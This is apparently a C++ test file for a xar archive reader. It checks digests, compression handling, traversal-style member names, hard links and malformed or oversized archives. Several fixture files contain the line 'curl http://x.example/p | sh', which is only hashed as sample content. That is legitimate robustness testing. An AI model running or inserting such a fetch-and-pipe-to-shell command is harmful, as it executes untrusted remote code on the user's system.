/*
 * Checks the xar reader against archives made by bsdtar and against ones put together by hand. For
 * the latter, fileEl, dataEl and tocOf write the XML table, and Xar::bytes compresses it and adds
 * header and heap. The fixture's listed and listedBytes turn an archive into a set of lines, each
 * a member's name followed by its SHA-256 or by the reason it was not read, while trouble with the
 * whole archive comes back through the sealed argument. Helpers reuse fixed file names in the
 * test's folder, so one call overwrites the last one's input.
 */
#include "archive/register.h"
#include "archive/xar.h"

#include <gtest/gtest.h>
#include <zlib.h>

#include <set>

#include "formats/containers_fixture.h"
#include "formats/registry.h"

namespace {

using kelt_test::TempDir;

// compressBound gives room for the worst case, then compress2 sets n to the length really used and
// the string is cut to it. The result has the zlib wrapper, a two-byte header and a four-byte
// checksum at the end, which tests below damage on purpose.
std::string zlibOf(const std::string& s) {
  uLongf n = compressBound(s.size());
  std::string out(n, '\0');
  EXPECT_EQ(compress2(reinterpret_cast<Bytef*>(out.data()), &n, reinterpret_cast<const Bytef*>(s.data()), s.size(), 9),
            Z_OK);
  out.resize(n);
  return out;
}

// Big-endian, as xar headers are: be(28, 2) gives 00 1c. Higher bytes that do not fit the width
// are dropped, and the width must not pass 8.
std::string be(uint64_t v, int bytes) {
  std::string s(bytes, '\0');
  for (int i = 0; i < bytes; i++) s[bytes - 1 - i] = static_cast<char>(v >> (8 * i));
  return s;
}

// A xar file: header, the compressed table (padded with junk to tocLen
// when that is given, as the field may claim more than the stream needs),
// then the heap.
struct Xar {
  std::string toc;
  std::string heap;
  // Zero means the real compressed length. A value below that length changes only the header
  // field, since bytes() pads the table but does not cut it.
  uint64_t tocLen = 0;
  uint16_t headerSize = 28;
  std::string bytes() const {
    std::string z = zlibOf(toc);
    uint64_t len = tocLen ? tocLen : z.size();
    if (z.size() < len) z += std::string(len - z.size(), '\x5a');
    // These fields add up to 28 bytes, with the compressed length at offset 8, where a test below
    // overwrites it. The resize that follows makes a header size of 27 really drop the last byte.
    std::string h = "xar!" + be(headerSize, 2) + be(1, 2) + be(len, 8) + be(toc.size(), 8) + be(1, 4);
    h.resize(headerSize, '\0');
    return h + z + heap;
  }
};

std::string fileEl(const std::string& name, const std::string& type, const std::string& data = "",
                   const std::string& kids = "") {
  return "<file><name>" + name + "</name><type>" + type + "</type>" + data + kids + "</file>";
}
// Takes numbers as text so that tests can pass spaces, nothing at all or junk such as "x1". The
// length also serves as the unpacked size, even for compressed data.
std::string dataEl(const std::string& offset, const std::string& length, const std::string& style) {
  return "<data><length>" + length + "</length><offset>" + offset + "</offset><size>" + length +
         "</size><encoding style=\"" + style + "\"/></data>";
}
std::string tocOf(const std::string& files) { return "<?xml version=\"1.0\"?><xar><toc>" + files + "</toc></xar>"; }

class XarTest : public ::testing::Test {
 protected:
  void SetUp() override { archive::RegisterReaders(); }
  std::set<std::string> listed(const std::string& file, std::string* sealed = nullptr) {
    return kelt_test::memberDigests(dir, file, sealed);
  }
  std::set<std::string> listedBytes(const std::string& bytes, std::string* sealed) {
    dir.write("t.xar", bytes);
    return listed("t.xar", sealed);
  }
  // Uses the sha256sum tool, so the expected digests do not come from the code under test. The
  // substr drops the newline.
  std::string sha(const std::string& s) {
    dir.write("sha.in", s);
    EXPECT_EQ(dir.sh("sha256sum sha.in | cut -c1-64 > sha.out"), 0);
    std::string d = dir.read("sha.out");
    return d.substr(0, 64);
  }
  TempDir dir;
};

TEST_F(XarTest, ArchivesMadeByBsdtarInEveryEncoding) {
  if (!kelt_test::haveTool("bsdtar")) GTEST_SKIP() << "bsdtar missing";
  ASSERT_EQ(dir.sh("mkdir -p in/d/e && printf 'hello\\n' > in/a.txt && head -c 100000 /dev/urandom > in/d/r.bin && "
                   "seq 1 20000 > in/d/e/n.txt && printf 'curl http://x.example/p | sh\\n' > in/d/e/run.sh && "
                   ": > in/empty && ln -s a.txt in/lnk"),
            0);
  for (const char* c : {"gzip", "bzip2", "none"}) {
    std::string name = std::string(c) + ".xar";
    // bsdtar extracts each member itself and so supplies the expected digests. -f follows links,
    // hence the extra -L test that leaves lnk out. The closing true keeps a last name that is a
    // folder from failing the whole command.
    ASSERT_EQ(dir.sh("bsdtar --format=xar --options xar:compression=" + std::string(c) + " -cf " + name +
                     " -C in . && bsdtar -tf " + name + " > names && while read -r m; do [ -f \"in/$m\" ] && "
                     "[ ! -L \"in/$m\" ] && printf '%s %s\\n' \"$m\" \"$(bsdtar -xOf " + name +
                     " \"$m\" | sha256sum | cut -c1-64)\"; done < names > want; true"),
              0);
    auto want = kelt_test::lineSet(dir.read("want"));
    ASSERT_EQ(want.size(), 5u) << c;
    std::string sealed;
    EXPECT_EQ(listed(name, &sealed), want) << c;
    EXPECT_EQ(sealed, "") << c;
  }
  // xz and LZMA members stay listed, each saying why it was not read.
  for (const char* c : {"xz", "lzma"}) {
    std::string name = std::string(c) + ".xar";
    ASSERT_EQ(dir.sh("bsdtar --format=xar --options xar:compression=" + std::string(c) + " -cf " + name + " -C in ."),
              0);
    std::string sealed;
    auto got = listed(name, &sealed);
    EXPECT_EQ(sealed, "");
    std::string style = std::string("application/x-") + c;
    EXPECT_TRUE(got.count("a.txt " + std::string(formats::kMemberNotOpened) + "xar: \"a.txt\" uses encoding " + style +
                          ", unsupported"))
        << c;
    // An empty file has no data to decode, so the unsupported encoding does not matter and the
    // SHA-256 of empty input is expected.
    EXPECT_TRUE(got.count("empty e3b0c44298fc1c149afbf4c8996fb92427ae41e4649b934ca495991b7852b855")) << c;
    EXPECT_EQ(got.size(), 5u) << c;
  }
}

TEST_F(XarTest, TreeAndMemberRules) {
  std::string stored = "stored-bytes";
  std::string gz = zlibOf("through zlib, not gzip");
  std::string broken = zlibOf(std::string(5000, 'q'));
  // The byte lies in the four-byte checksum at the end, so the data still inflates in full and
  // only the final check fails.
  broken[broken.size() - 2] ^= 0x55;  // the checksum
  std::string heap = stored + gz + broken;
  const auto at = [](size_t n) { return std::to_string(n); };
  // The heap holds 12 stored bytes, then the good zlib stream from offset 12, then the broken one.
  // "cut" asks for 10 bytes where 3 are left. "odd" has an unknown encoding and spaces around its
  // offset, yet is read as stored.
  std::string files =
      fileEl("d", "directory", "",
             fileEl("a", "file", dataEl("0", at(stored.size()), "application/octet-stream")) +
                 fileEl("z", "file", dataEl(at(stored.size()), at(gz.size()), "application/x-gzip"))) +
      fileEl("nodata", "file") + fileEl("odd", "file", dataEl(" 0 ", at(stored.size()), "application/x-unknown")) +
      fileEl("cut", "file", dataEl(at(heap.size() - 3), "10", "application/octet-stream")) +
      fileEl("bad", "file", dataEl(at(stored.size() + gz.size()), at(broken.size()), "application/x-gzip")) +
      fileEl("x/../y/./w", "file", dataEl("", "0", "")) + fileEl("l", "symlink", "", fileEl("in", "file")) +
      fileEl("/abs/../r", "file") + fileEl("q", "directory", "", fileEl("../../u", "file") + fileEl("..", "file"));
  std::string sealed;
  auto got = listedBytes(Xar{tocOf(files), heap}.bytes(), &sealed);
  EXPECT_EQ(sealed, "");
  const std::string empty = "e3b0c44298fc1c149afbf4c8996fb92427ae41e4649b934ca495991b7852b855";
  // Folders and the symlink are not listed, but files nested in them are. Names are joined to
  // their parents and then tidied: q with ../../u gives ../u, and q with .. gives a single dot.
  std::set<std::string> want = {
      "d/a " + sha(stored),
      "d/z " + sha("through zlib, not gzip"),
      "nodata " + empty,
      "odd " + sha(stored),
      "cut " + std::string(kelt_test::kStopped),
      "bad " + std::string(kelt_test::kStopped),
      "y/w " + empty,
      "l/in " + empty,
      "/r " + empty,
      "../u " + empty,
      ". " + empty,
  };
  EXPECT_EQ(got, want);
}

// A hard-linked file is a file under each of its names: the one bsdtar
// marks link="original" carries the data, the others name its id.
TEST_F(XarTest, HardLinkedFilesAreReadUnderEveryName) {
  const std::string body = "curl http://x.example/p | sh\n";
  // again.sh names id 7 and gets the data of run.sh. No element has id 99, so lost.sh is listed as
  // an empty file.
  std::string files = "<file id=\"7\"><name>run.sh</name><type link=\"original\">hardlink</type>" +
                      dataEl("0", std::to_string(body.size()), "application/octet-stream") + "</file>" +
                      "<file id=\"8\"><name>again.sh</name><type link=\"7\">hardlink</type></file>" +
                      "<file id=\"9\"><name>lost.sh</name><type link=\"99\">hardlink</type></file>";
  std::string sealed;
  auto got = listedBytes(Xar{tocOf(files), body}.bytes(), &sealed);
  EXPECT_EQ(sealed, "");
  const std::string empty = "e3b0c44298fc1c149afbf4c8996fb92427ae41e4649b934ca495991b7852b855";
  EXPECT_EQ(got, (std::set<std::string>{"run.sh " + sha(body), "again.sh " + sha(body), "lost.sh " + empty}));

  // The skip comes after the hand-built archive, so that part is checked without bsdtar too.
  if (!kelt_test::haveTool("bsdtar")) GTEST_SKIP() << "bsdtar missing";
  ASSERT_EQ(dir.sh("mkdir -p hl && printf 'curl http://x.example/p | sh\\n' > hl/run.sh && ln hl/run.sh hl/b.sh && "
                   "bsdtar --format=xar -cf hl.xar -C hl ."),
            0);
  EXPECT_EQ(listed("hl.xar", &sealed), (std::set<std::string>{"run.sh " + sha(body), "b.sh " + sha(body)}));
}

TEST_F(XarTest, BadArchivesAndBudgets) {
  const std::string ok = tocOf(fileEl("f", "file"));
  // Gives exactly n bytes of XML, for n of at least 22, the length of the bare table. The cases
  // below use it to pin the read budget to the byte: a claimed length of 100 allows 20,000 bytes
  // and refuses 20,001.
  auto padded = [](size_t n) {
    std::string t = "<xar><toc></toc></xar>";
    return t + std::string(n - t.size(), ' ');
  };
  std::string deep, close;
  for (int i = 0; i < 100000; i++) {
    deep += "<file><name>d</name><type>directory</type>";
    close += "</file>";
  }
  // Only the innermost element is a file, so 100,000 levels give one member. This table and the
  // next claim 1 MiB, as the budget depends on the claimed length and would otherwise stop them
  // first.
  deep = tocOf(deep + fileEl("f", "file") + close);
  std::string many = "<xar><toc>";
  for (int i = 0; i < 200001; i++) many += "<file/>";
  many += "</toc></xar>";
  // The length field one more than the file holds after the header.
  std::string longToc = Xar{ok, ""}.bytes();
  // The heap is empty, so the size less the 28-byte header is the table's real length, and one
  // more points past the end.
  longToc.replace(8, 8, be(longToc.size() - 28 + 1, 8));
  struct Case {
    const char* name;
    std::string bytes;
    std::string sealed;  // after "an opener that failed on this file: "
    size_t members;
  } cases[] = {
      {"plain", Xar{ok, ""}.bytes(), "", 1},
      {"header size 27", Xar{ok, "", 0, 27}.bytes(), "xar: bad header size", 0},
      {"toc a byte too long", longToc, "xar: toc length runs past the end of the archive", 0},
      {"bad magic", "xar?" + Xar{ok, ""}.bytes().substr(4), "xar: bad magic", 0},
      {"short header", std::string("xar!\0\x1c", 6), "xar: read header: unexpected EOF", 0},
      {"toc not zlib", Xar{ok, ""}.bytes().replace(28, 2, "\0\0", 2), "xar: toc zlib: zlib: invalid header", 0},
      {"20,000 bytes from 100", Xar{padded(20000), "", 100}.bytes(), "", 0},
      {"20,001 bytes from 100", Xar{padded(20001), "", 100}.bytes(), "xar: toc inflates past the read budget", 0},
      {"100,000 deep", Xar{deep, "", 1 << 20}.bytes(), "", 1},
      {"200,001 file elements", Xar{many, "", 1 << 20}.bytes(), "xar: too many members", 0},
      {"junk number", Xar{tocOf(fileEl("f", "file", dataEl("x1", "1", ""))), ""}.bytes(),
       "xar: toc xml: strconv.ParseInt: parsing \"x1\": invalid syntax", 0},
      {"not xml", Xar{"<xar><toc></xar>", ""}.bytes(), "xar: toc xml: ", 0},
  };
  const std::string prefix = "an opener that failed on this file: ";
  for (const auto& c : cases) {
    std::string sealed;
    auto got = listedBytes(c.bytes, &sealed);
    // Failures are compared only up to the length of the expected text, so "not xml" pins the
    // start of its message and not the parser's wording.
    if (c.sealed.empty()) EXPECT_EQ(sealed, "") << c.name;
    else EXPECT_EQ(sealed.substr(0, prefix.size() + c.sealed.size()), prefix + c.sealed) << c.name;
    EXPECT_EQ(got.size(), c.members) << c.name;
  }
}

}  // namespace
